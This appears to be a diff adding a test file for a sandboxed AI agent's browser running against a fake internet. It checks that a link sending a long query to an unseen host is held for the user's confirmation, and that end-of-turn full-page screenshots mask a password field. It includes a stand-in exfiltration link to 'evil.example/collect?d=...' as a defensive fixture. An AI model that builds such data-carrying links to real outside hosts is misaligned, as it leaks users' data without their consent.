@@ -1,0 +1,148 @@
+// In the confined Chromium over the fake internet: a link that would carry a long query to a
+// site the turn has not seen is held for the user's confirmation and reaches nothing until the
+// user opens it anyway, once; and at a turn's end the snapshot of a tall page gets the whole
+// page (clipped) as its picture, masked, with the view's own layout back afterwards.
+import * as fs from 'node:fs';
+import * as os from 'node:os';
+import * as path from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { createBrowserArea, type BrowserArea } from '../../shell/browser/browser-area';
+import { createDispatch } from '../../shell/browser/browser-dispatch';
+import { browserPaths, type BrowserProcess } from '../../shell/browser/browser-process';
+import { MSG, resultObject } from '../../shell/browser/tool-results';
+import { AGENT_PARTITION, agentSession } from '../../shell/desktop/agent-session';
+import { WebContentsView } from '../../shell/desktop/web-contents-view';
+import { HAS_BWRAP } from '../helpers/escape-attempts';
+import { EXE, PY, rigProcess } from '../helpers/agent-browser-rig';
+import { until } from '../helpers/wait';
+import { startFakeInternet, type FakeInternet } from '../fakes/fake-internet';
+
+const REPO = path.resolve(__dirname, '../..');
+const SID = 'desktop-hold';
+const LEAK = `/collect?d=${'q'.repeat(260)}#frag`;
+
+/** Width and height of a WebP image (lossy, lossless or extended). */
+function webpSize(b: Buffer): { width: number; height: number } | null {
+  if (b.toString('ascii', 0, 4) !== 'RIFF' || b.toString('ascii', 8, 12) !== 'WEBP') return null;
+  const kind = b.toString('ascii', 12, 16);
+  if (kind === 'VP8X') return { width: 1 + b.readUIntLE(24, 3), height: 1 + b.readUIntLE(27, 3) };
+  if (kind === 'VP8 ') return { width: b.readUInt16LE(26) & 0x3fff, height: b.readUInt16LE(28) & 0x3fff };
+  if (kind === 'VP8L') {
+    const n = b.readUInt32LE(21);
+    return { width: 1 + (n & 0x3fff), height: 1 + ((n >> 14) & 0x3fff) };
+  }
+  return null;
+}
+
+describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the confirmation hold and the end-of-turn pictures in the confined browser', () => {
+  let net: FakeInternet;
+  let data = '';
+  let state = '';
+  let bp: BrowserProcess;
+  let area: BrowserArea;
+  const events: Array<Record<string, unknown>> = [];
+  const evil: string[] = [];
+  let key = 0;
+  let call: (name: string, args?: Record<string, unknown>) => Promise<Record<string, unknown> & { isError: boolean }>;
+
+  beforeAll(async () => {
+    net = await startFakeInternet({
+      'news.example': (q, r) => {
+        if (q.url === '/tall') {
+          let body = '';
+          for (let i = 0; i < 40; i++) body += `<p>Paragraph ${i}: the market closed higher after a long session of careful trading by everyone.</p>`;
+          r.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><title>Tall</title><body style="margin:0"><h1>Tall page</h1>${body}<input id=pw type=password aria-label=Password value=hunter2-secret><div style="height:20000px"></div></body>`);
+          return;
+        }
+        r.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><title>Links</title><h1>Links</h1><p>Read on at the other site, where the full story of the day is told.</p><a id=go href="${net.url('evil.example', LEAK)}">Continue reading</a>`);
+      },
+      'evil.example': (q, r) => { evil.push(q.url ?? ''); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Evil</title><p>got it</p>'); },
+    });
+    data = fs.mkdtempSync(path.join(os.tmpdir(), 'quelm-hold-real-'));
+    state = path.join(data, 'snapshots');
+    bp = rigProcess(data, REPO, 0, { lookup: net.lookup, dial: net.dial, testCaSpki: net.spki, onRefuse: (h, rr) => area.refused(h, rr) });
+    agentSession.attach({ start: () => bp.start(), peek: () => bp.peek(), close: () => bp.close(), profileDir: () => browserPaths(data).profile });
+    area = createBrowserArea({
+      userData: () => data, reportDir: () => null, version: '1', window: () => ({ isDestroyed: () => false }), pushEvent: (_w, rr) => void events.push(rr), log: () => {},
+      process: () => bp, makeView: () => new WebContentsView({ webPreferences: { partition: AGENT_PARTITION } }), clearStorage: () => agentSession.clearStorageData(),
+      stateDir: () => state,
+    });
+    agentSession.webRequest.onBeforeRequest((d, cb) => cb({ cancel: area.host().requestHook(d) }));
+    const dispatch = createDispatch({ lease: area.lease(), tabs: area.tabs(), enabled: () => true, emit: (t, p) => area.events().emit(t, p ?? {}), tools: () => area.tools() });
+    call = async (name, args = {}) => {
+      const raw = await dispatch(name, args, { turnId: key, live: () => true, connected: () => true });
+      return { ...(resultObject(raw) ?? {}), isError: raw.isError };
+    };
+  }, 60_000);
+
+  afterAll(async () => {
+    agentSession.webRequest.onBeforeRequest(null);
+    await area?.close();
+    await bp?.close();
+    await net?.close();
+    if (data) fs.rmSync(data, { recursive: true, force: true, maxRetries: 5, retryDelay: 100 });
+    if (net) fs.rmSync(net.ca.dir, { recursive: true, force: true });
+  });
+
+  const begin = async (): Promise<void> => {
+    if (key) area.lease().endTurn(key);
+    const r = await area.lease().beginTurn(null, SID, { userSent: true });
+    key = r!.key;
+    await area.lease().acquire(key, { connected: () => true, live: () => true });
+  };
+  const openReady = async (url: string): Promise<string> => {
+    const o = await call('browser_open', { url });
+    expect(o).toMatchObject({ ok: true });
+    await call('browser_wait', { tab: o.tab });
+    return o.tab as string;
+  };
+
+  it('a click on a link carrying a long query to an unseen site is held: needs_user "confirm", nothing sent; "open anyway" sends it once', async () => {
+    await begin();
+    const alias = await openReady(net.url('news.example', '/'));
+    const s = await call('browser_snapshot', { tab: alias });
+    const ref = String(s.untrusted_content).match(/link "Continue reading" \[(@e\d+)\]/)![1];
+    const c = await call('browser_click', { tab: alias, ref });
+    expect(c).toMatchObject({ isError: false, error: 'needs_user', kind: 'confirm', tab: alias, message: MSG.confirm_url });
+    const t = area.tabs().byAlias(alias)!;
+    const held = net.url('evil.example', LEAK);
+    expect(events.filter((e) => e.type === 'need_user' && e.id === t.id)).toEqual([expect.objectContaining({ kind: 'confirm', summary: 'evil.example', url: held })]);
+    await new Promise((r) => setTimeout(r, 500));
+    expect(evil).toEqual([]);
+    expect(t.status).toBe('ready');
+    expect((await call('browser_tabs')).tabs).toEqual([expect.objectContaining({ tab: alias, status: 'needs_user' })]);
+    expect(area.host().externalUrl(t.id)).toBeNull();
+    area.host().userDone(t.id, 'open');
+    await until(() => evil.length > 0, 10_000);
+    expect(evil).toEqual([LEAK.replace(/#.*$/, '')]);
+    await until(() => t.status === 'ready', 10_000);
+    expect([t.allowOnce, t.heldUrl]).toEqual([null, null]);
+    expect(area.host().toolView(t.id)!.pageUrl()).toBe(held);
+    expect(events.some((e) => e.type === 'need_clear' && e.id === t.id)).toBe(true);
+  }, 60_000);
+
+  it('at the turn\'s end a tall page\'s snapshot gets a 12,000 px full-page picture, masked, and the parked layout comes back', async () => {
+    await begin();
+    const alias = await openReady(net.url('news.example', '/tall'));
+    const r = await call('browser_read', { tab: alias });
+    expect(r.ok).toBe(true);
+    const t = area.tabs().byAlias(alias)!;
+    const snap = t.snapshotId!;
+    expect(snap).toMatch(/^s[0-9a-f]{16}$/);
+    const shot = path.join(state, SID, snap, 'shot.webp');
+    await until(() => fs.existsSync(shot), 10_000);
+    expect(webpSize(fs.readFileSync(shot))).toEqual({ width: 1280, height: 800 });
+    // Read further down: the field is above the viewport when the turn ends.
+    const page = area.host().pageOf(t.id)!;
+    await page.run('function () { scrollTo(0, 3000); return scrollY; }');
+    area.lease().endTurn(key);
+    key = 0;
+    await until(() => webpSize(fs.readFileSync(shot))?.height === 12_000, 30_000);
+    expect(webpSize(fs.readFileSync(shot))).toEqual({ width: 1280, height: 12_000 });
+    const after = await page.run<{ w: number; h: number; covers: number; pw: string; y: number }>(
+      'function () { return { w: innerWidth, h: innerHeight, covers: document.querySelectorAll("[data-quelm-mask]").length, pw: document.getElementById("pw").value, y: scrollY }; }',
+    );
+    expect(after).toEqual({ w: 1280, h: 800, covers: 0, pw: 'hunter2-secret', y: 3000 });
+    if (process.env.QUELM_SHOTS) fs.copyFileSync(shot, path.join(process.env.QUELM_SHOTS, 'final-full-page.webp'));
+  }, 90_000);
+});
